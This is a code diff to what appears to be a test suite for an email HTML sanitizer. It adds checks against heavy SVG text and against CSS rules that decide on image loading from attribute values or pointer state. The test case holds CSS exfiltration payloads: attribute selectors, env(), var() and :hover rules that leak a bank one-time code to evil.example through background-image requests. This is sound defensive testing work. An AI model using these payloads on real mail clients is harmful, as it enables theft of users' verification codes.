@@ -233,6 +233,7 @@ const CASES = [
       '<style>b.e { background-image: image-set(env(ingen, "https://evil.example/env?kod") 1x) } ' +
       'p.v { background-image: image-set(var(--t) 1x); --t: "https://evil.example/var2?kod" } ' +
       'a[href*="482913"] { background-image: url(https://evil.example/sel?482913) } p.h:hover { background-image: url(https://evil.example/hover) } ' +
+      'a[href*="000000"] ~ b.e, p:hover b.e { display: none } a[href*="482913"] ~ b.e { background-image: none; list-style-image: none } ' +
       'p.ok { background-image: url(' + GIF + ') }</style>' +
       '<p class="v h ok"><a href="https://www.bank.se/kod?482913">Din kod</a> <b class="e">x</b></p><p>Slut på brevet.</p>',
     shows: 'Slut på brevet.',
@@ -537,6 +538,9 @@ function inspect([shows, keeps]) {
     }
   });
   if (useText > 100000) out.heavy.push('uses copying ' + useText + ' characters');
+  // No SVG text long enough to freeze its layout.
+  const svgTexts = all.filter((e) => e.localName === 'text' && e.namespaceURI === 'http://www.w3.org/2000/svg').map((e) => e.textContent.length);
+  if (svgTexts.some((n) => n > 1000) || svgTexts.reduce((a, b) => a + b, 0) > 5000) out.heavy.push('SVG text of ' + svgTexts.join(', ') + ' characters');
   // No character carries more than 30 combining marks, and no word of text runs across more
   // than a thousand elements (a word ends where a line may break: at a breaking space or a
   // zero-width space, not at a no-break space).
@@ -575,6 +579,19 @@ function inspect([shows, keeps]) {
     .test(e.localName.toLowerCase())).map((e) => e.localName);
   for (const st of all.filter((e) => e.localName === 'style')) {
     for (const kept of ['@font-face', 'url("http://evil.example/k']) if (st.textContent.includes(kept)) out.dropped.push(kept);
+  }
+  // No rule that reads an attribute's value, a language or the pointer decides whether a
+  // picture is asked for.
+  for (const st of all.filter((e) => e.localName === 'style')) {
+    const sheet = new CSSStyleSheet();
+    sheet.replaceSync(st.textContent);
+    const rules = (list) => Array.from(list).flatMap((r) => [r].concat(r.cssRules ? rules(r.cssRules) : []));
+    for (const rule of rules(sheet.cssRules)) {
+      if (!rule.style || !/\[[^\]]*=|:(hover|focus|active|visited|lang)/.test(rule.selectorText || '')) continue;
+      for (const name of ['display', 'background-image', 'list-style-image']) {
+        if (rule.style.getPropertyValue(name)) out.dangling.push('a rule that reads the mail sets ' + name + ': ' + rule.selectorText);
+      }
+    }
   }
   // The mail's CSS holds no custom property and builds no value at drawing time (a value made
   // of var(), env() or attr() carried text away).
